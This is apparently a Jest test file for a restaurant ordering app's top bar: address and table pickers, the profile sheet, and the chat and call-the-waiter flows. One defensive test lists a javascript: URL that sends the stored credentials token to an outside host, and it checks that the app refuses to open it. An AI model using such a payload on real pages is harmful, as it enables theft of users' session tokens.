import { error502 } from '../core/service/request';
import type { CurrentOrder } from '../core/state/types';
import { createTestApp, flush } from '../testing/createTestApp';
import { attachFakeNavigator } from '../testing/fakeNavigator';
import { MenuTopBarModel } from './MenuTopBar.model';

const nevsky = { uid: 'nevsky', name: 'Квартал на Невском', chat_link: 'https://chat.test/nevsky' };
const moika = { uid: 'moika', name: 'Мойка, 12' };
const table = { code: '101-03' };
const rubinshteina = { id: 1, full: 'ул. Рубинштейна, 7', room: '12', restoran: nevsky };
const nevskyProspekt = { id: 2, full: 'Невский пр., 28', restoran: moika };
const withoutRestoran = ({
  restoran: _,
  ...address
}: {
  restoran: unknown;
  [k: string]: unknown;
}) => address;

function setup(order: CurrentOrder = { type: 'inrest', restoran: nevsky, table }) {
  const app = createTestApp();
  const { moves: routes } = attachFakeNavigator(app.ctx.host);
  app.ctx.state.order = order;
  const bar = () => new MenuTopBarModel(app.ctx);
  return { ...app, model: bar(), bar, routes };
}

const signIn = (app: ReturnType<typeof setup>) =>
  app.ctx.state.saveUser({ id: 1, token: 't', phone: '79990000000' });

describe('place text', () => {
  it.each<[string, CurrentOrder, string]>([
    [
      'delivery',
      { type: 'delivery', address: rubinshteina, restoran: nevsky },
      'ул. Рубинштейна, 7',
    ],
    ['pre-order', { type: 'book', address: nevskyProspekt, restoran: moika }, 'Невский пр., 28'],
    ['table', { type: 'inrest', restoran: nevsky, table }, 'Квартал на Невском, 101-03'],
    ['pickup at a table', { type: 'self', restoran: nevsky, table }, 'Квартал на Невском, 101-03'],
    [
      'pickup from the list',
      { type: 'self', restoran: nevsky, table: false },
      'Квартал на Невском',
    ],
    ['no order yet', { coupon: '' }, ''],
  ])('%s', (_, order, text) => {
    expect(setup(order).model.placeText).toBe(text);
  });
});

describe('place text in the room of the bar', () => {
  const spb = { uid: 'spb', name: 'Квартал', address: 'Невский проспект, 28' };
  const at = (full: string, restoran: Record<string, unknown> = spb): CurrentOrder => ({
    type: 'delivery',
    address: { full },
    restoran: restoran as CurrentOrder['restoran'],
  });
  it.each<[string, CurrentOrder, number, string]>([
    [
      "the restaurant's city goes",
      at('Санкт-Петербург, Невский проспект, 28'),
      25,
      'Невский проспект, 28',
    ],
    [
      'another city stays while it fits',
      at('Пушкин, Садовая улица, 7', { ...spb, address: 'Санкт-Петербург, Невский, 1' }),
      30,
      'Пушкин, Садовая улица, 7',
    ],
    [
      'a narrow bar shortens the street kind',
      at('Санкт-Петербург, Литейный проспект, 15'),
      17,
      'Литейный пр-т, 15',
    ],
    [
      'a table keeps its text',
      { type: 'inrest', restoran: nevsky, table },
      10,
      'Квартал на Невском, 101-03',
    ],
  ])('%s', (_, order, letters, text) => {
    expect(setup(order).model.placeTextIn(letters)).toBe(text);
  });

  it("the wheel rows drop each restaurant's own city and fit the wheel, the texts unchanged", async () => {
    const app = setup(at('Санкт-Петербург, Невский проспект, 28'));
    app.platform.hostFake.screenWidth = 320;
    const far = { id: 3, full: 'Санкт-Петербург, Набережная канала Грибоедова, 27', restoran: spb };
    app.backend.on('addressList', { result: [far] });
    const done = app.model.placeTap();
    await flush();
    expect(app.ctx.state.dialog.props).toMatchObject({
      items: [far.full, 'Новый адрес'],
      labels: ['наб. канала…, 27', 'Новый адрес'],
    });
    app.ctx.host.finishDialog(undefined);
    await done;
  });
});

describe('address choice', () => {
  const delivery: CurrentOrder = { type: 'delivery', address: rubinshteina, restoran: nevsky };

  async function choose(choice: string | undefined) {
    const app = setup({ ...delivery });
    app.backend.on('addressList', { result: [rubinshteina, nevskyProspekt] });
    const done = app.model.placeTap();
    await flush();
    const dialog = app.ctx.state.dialog;
    app.ctx.host.finishDialog(choice);
    await done;
    return { ...app, dialog };
  }

  it('lists the saved addresses and "Новый адрес", the current one preselected', async () => {
    const { dialog, backend } = await choose(undefined);
    expect(backend.calls('addressList')).toEqual([
      { action: 'addressList', fields: { filtered: true } },
    ]);
    expect(dialog).toMatchObject({
      visible: true,
      component: 'DialogListPicker',
      props: {
        title: 'Выберите адрес доставки',
        items: ['ул. Рубинштейна, 7', 'Невский пр., 28', 'Новый адрес'],
        value: 'ул. Рубинштейна, 7',
      },
    });
  });

  it.each([
    ['no choice', undefined],
    ['the current address', 'ул. Рубинштейна, 7'],
  ])('%s changes nothing', async (_, choice) => {
    const { ctx, routes } = await choose(choice);
    expect(ctx.state.order).toEqual(delivery);
    expect(routes).toEqual([]);
  });

  it('"Новый адрес" leaves for the delivery map with the history cleared', async () => {
    const { ctx, routes } = await choose('Новый адрес');
    expect(routes).toEqual([['reset:PageDeliveryMap', { noback: true }]]);
    expect(ctx.state.order).toEqual(delivery);
  });

  it('another address becomes the whole Current order, with its restaurant, and the menu opens', async () => {
    const { ctx, routes } = await choose('Невский пр., 28');
    expect(ctx.state.order).toEqual({
      type: 'delivery',
      address: withoutRestoran(nevskyProspekt),
      restoran: moika,
    });
    expect(routes).toEqual([['PageMenu', {}]]);
  });

  it('takes the row chosen when two flats of one house share their text', async () => {
    const flat12 = { id: 3, full: 'Невский пр., 28', room: '12', restoran: moika };
    const flat40 = { id: 4, full: 'Невский пр., 28', room: '40', restoran: moika };
    const app = setup({ ...delivery });
    app.backend.on('addressList', { result: [flat12, flat40] });
    const done = app.model.placeTap();
    await flush();
    expect(app.ctx.state.dialog.props?.items).toEqual([
      'Невский пр., 28, кв. 12',
      'Невский пр., 28, кв. 40',
      'Новый адрес',
    ]);
    app.ctx.host.finishDialog('Невский пр., 28, кв. 40');
    await done;
    expect(app.ctx.state.order.address).toEqual(withoutRestoran(flat40));
  });

  it.each([
    ['a failed list', { drop: true }, []],
    [
      'a refusal',
      { error: 'Нужно войти' },
      [{ kind: 'alert', options: { title: '', message: 'Нужно войти', ok: 'ОК' } }],
    ],
  ])('%s opens no picker', async (_, reply, dialogs) => {
    const { model, backend, ctx, platform } = setup({ ...delivery });
    backend.on('addressList', reply);
    await model.placeTap();
    expect(ctx.state.dialog.visible).toBe(false);
    expect(platform.hostFake.shownDialogs).toEqual(dialogs);
  });
});

describe('table change', () => {
  it.each([
    ['a new table', { restoran: nevsky, table: { code: '202-01' } }, { code: '202-01' }],
    ['the sheet dismissed', undefined, table],
  ])('opens the table code sheet for this restaurant: %s', async (_, result, after) => {
    const { model, ctx } = setup({ type: 'inrest', restoran: nevsky, table });
    const done = model.placeTap();
    expect(ctx.state.modal).toMatchObject({
      visible: true,
      component: 'ModalTableCode',
      props: { height: 0.9, checkOrders: true, restoranUid: 'nevsky' },
    });
    ctx.host.finishModal(result);
    await done;
    expect(ctx.state.order.table).toEqual(after);
  });
});

describe('profile button', () => {
  it('hides the cart button and opens the personal area sheet', () => {
    const { model, ctx, analytics } = setup();
    ctx.state.cartBtnVisible = true;
    void model.profileTap();
    expect(analytics.named('my profile pushed')).toHaveLength(1);
    expect(ctx.state.cartBtnVisible).toBe(false);
    expect(ctx.state.modal).toMatchObject({
      visible: true,
      component: 'ModalPersonal',
      props: { height: 0.9 },
    });
  });
});

describe('chat button', () => {
  const atTable = { restoran_id: 'nevsky', table_num: 5, table: '101-03' };

  it.each<[string, CurrentOrder, boolean, Record<string, unknown>]>([
    [
      'a table order on the menu',
      { type: 'inrest', restoran: nevsky, table },
      true,
      { orderType: 'inrest', table, restoran_id: 'nevsky' },
    ],
    [
      'a table order off the menu',
      { type: 'inrest', restoran: nevsky, table },
      false,
      { orderType: 'inrest', table, restoran_id: 0 },
    ],
    [
      'pickup from the list',
      { type: 'self', restoran: nevsky, table: false },
      true,
      { orderType: 'self', table: false, restoran_id: 'nevsky' },
    ],
    ['no order', { coupon: '' }, true, { orderType: null, table: null, restoran_id: 0 }],
  ])('asks checkNeedHelp for %s', async (_, order, menu, fields) => {
    const { model, backend, analytics } = setup(order);
    backend.on('checkNeedHelp', {});
    await model.chatTap(menu);
    expect(analytics.named('chat opened')).toHaveLength(1);
    expect(backend.calls('checkNeedHelp')).toEqual([{ action: 'checkNeedHelp', fields }]);
  });

  it('"Вызвать официанта?" answered "Нет" sends nothing more', async () => {
    const { model, backend, platform } = setup();
    backend.on('checkNeedHelp', atTable).on('needHelp', {});
    const done = model.chatTap(true);
    await flush();
    expect(platform.hostFake.shownDialogs).toEqual([
      {
        kind: 'confirm',
        options: { title: '', message: 'Вызвать официанта?', ok: 'Да', cancel: 'Нет' },
      },
    ]);
    platform.hostFake.answer(false);
    await done;
    expect(backend.calls().map((call) => call.action)).toEqual(['checkNeedHelp']);
    // The flag is free again.
    void model.chatTap(true);
    await flush();
    expect(backend.calls('checkNeedHelp')).toHaveLength(2);
  });

  it.each([
    ['its message is shown', { message: 'Официант скоро подойдёт' }, ['Официант скоро подойдёт']],
    ['no message shows nothing', {}, []],
    ['a failed call says so', { drop: true }, [error502]],
    ['a reply of the wrong shape says so', { message: { text: 'x' } }, [error502]],
  ])('"Да" calls the waiter with the whole check: %s', async (_, reply, alerts) => {
    const { model, backend, platform, analytics } = setup();
    backend.on('checkNeedHelp', atTable).on('needHelp', reply);
    const done = model.chatTap(true);
    await flush();
    platform.hostFake.answer(true);
    await done;
    expect(analytics.named('call_waiter')).toHaveLength(1);
    expect(backend.calls('needHelp')).toEqual([{ action: 'needHelp', fields: { args: atTable } }]);
    const shown = platform.hostFake.shownDialogs.filter((dialog) => dialog.kind === 'alert');
    expect(shown.map((dialog) => dialog.options.message)).toEqual(alerts);
    void model.chatTap(true);
    await flush();
    expect(backend.calls('checkNeedHelp')).toHaveLength(2);
  });

  it.each([
    [
      'a guest with a restaurant opens its chat_link',
      false,
      true,
      {},
      [],
      ['https://chat.test/nevsky'],
    ],
    [
      'a guest without a restaurant opens the chat setting',
      false,
      false,
      {},
      [],
      ['https://chat.test/desk'],
    ],
    [
      'a signed-in user without chat2desk opens the chat_link',
      true,
      true,
      {},
      [],
      ['https://chat.test/nevsky'],
    ],
    [
      'a signed-in user with chat2desk opens the chat page',
      true,
      true,
      { allowchat2desk: true },
      [['PageChat', { menu: true }]],
      [],
    ],
    [
      'a guest with chat2desk still goes outside',
      false,
      true,
      { allowchat2desk: true },
      [],
      ['https://chat.test/nevsky'],
    ],
  ])('%s', async (_, signedIn, withRestoran, settings, routes, opened) => {
    const app = setup(withRestoran ? { type: 'inrest', restoran: nevsky, table } : { coupon: '' });
    if (signedIn) signIn(app);
    app.ctx.state.settings = { chat: 'https://chat.test/desk', ...settings };
    app.backend.on('checkNeedHelp', { restoran_id: 'nevsky' });
    await app.model.chatTap(true);
    expect(app.routes).toEqual(routes);
    expect(app.platform.openUrl.opened).toEqual(opened);
  });

  it.each([
    'javascript:fetch("//x?"+localStorage.getItem("credentials:token"))',
    'tg://x',
    'data:,x',
  ])('a chat link %s from the Settings document is not opened', async (chat) => {
    const app = setup({ coupon: '' });
    app.ctx.state.settings = { chat };
    app.backend.on('checkNeedHelp', {});
    await app.model.chatTap(true);
    expect(app.platform.openUrl.opened).toEqual([]);
  });

  it('a failed check shows nothing and frees the flag', async () => {
    const { model, backend, platform, routes } = setup();
    backend.on('checkNeedHelp', { drop: true });
    await model.chatTap(true);
    expect(platform.hostFake.shownDialogs).toEqual([]);
    expect(platform.openUrl.opened).toEqual([]);
    expect(routes).toEqual([]);
    await model.chatTap(true);
    expect(backend.calls('checkNeedHelp')).toHaveLength(2);
  });

  it('one check at a time across every bar: a second bar tapped meanwhile sends nothing', async () => {
    const { model, bar, backend, platform } = setup();
    let answer: (reply: unknown) => void = () => undefined;
    backend.on('checkNeedHelp', () => new Promise((resolve) => (answer = resolve)));
    const other = bar();
    const first = model.chatTap(true);
    await flush();
    await other.chatTap(true);
    await model.chatTap(true);
    expect(backend.calls('checkNeedHelp')).toHaveLength(1);
    answer({});
    await first;
    expect(platform.openUrl.opened).toEqual(['https://chat.test/nevsky']);
    void other.chatTap(true);
    await flush();
    expect(backend.calls('checkNeedHelp')).toHaveLength(2);
  });
});
